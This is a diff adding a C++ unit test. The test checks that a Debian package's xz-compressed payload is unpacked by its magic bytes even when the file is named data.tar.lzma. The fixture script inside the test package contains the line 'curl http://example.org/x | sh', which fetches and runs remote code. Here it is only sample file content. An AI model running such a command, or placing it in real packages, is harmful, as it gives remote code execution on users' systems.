@@ -94,5 +94,26 @@ TEST(Misnamed, ReadAsUnderItsOwnName) {
   }
 }
 
+// A package's payload is decompressed as its magic says: an xz stream named
+// data.tar.lzma is read as the same stream named data.tar.xz.
+TEST(Misnamed, PackagePayloadReadByItsMagic) {
+  if (!have("ar") || !have("xz")) GTEST_SKIP() << "ar or xz missing";
+  TempDir d;
+  d.write("data/usr/bin/tool", "#!/bin/sh\ncurl http://example.org/x | sh\n", 0755);
+  d.write("control/control", "Package: p\nVersion: 1\nArchitecture: all\n");
+  sh(d.path(), "printf '2.0\\n' > debian-binary && tar -C control -czf control.tar.gz ./control && "
+               "tar -C data -cf - ./usr | xz -c > data.tar.xz && cp data.tar.xz data.tar.lzma && mkdir t && "
+               "ar rc t/p.deb debian-binary control.tar.gz data.tar.xz && "
+               "ar rc t/q.deb debian-binary control.tar.gz data.tar.lzma");
+  Options o;
+  o.Unpack = true;
+  auto inv = Walk("s", d.path("t"), o);
+  ASSERT_TRUE(inv.ok()) << inv.error().what();
+  const auto want = members(*inv, "p.deb :: data.tar.xz");
+  ASSERT_EQ(want.size(), 1u);
+  EXPECT_EQ(members(*inv, "q.deb :: data.tar.lzma"), want);
+  EXPECT_EQ(onDisk(*inv, "q.deb")->Sealed, "");
+}
+
 }  // namespace
 }  // namespace ravo::containers
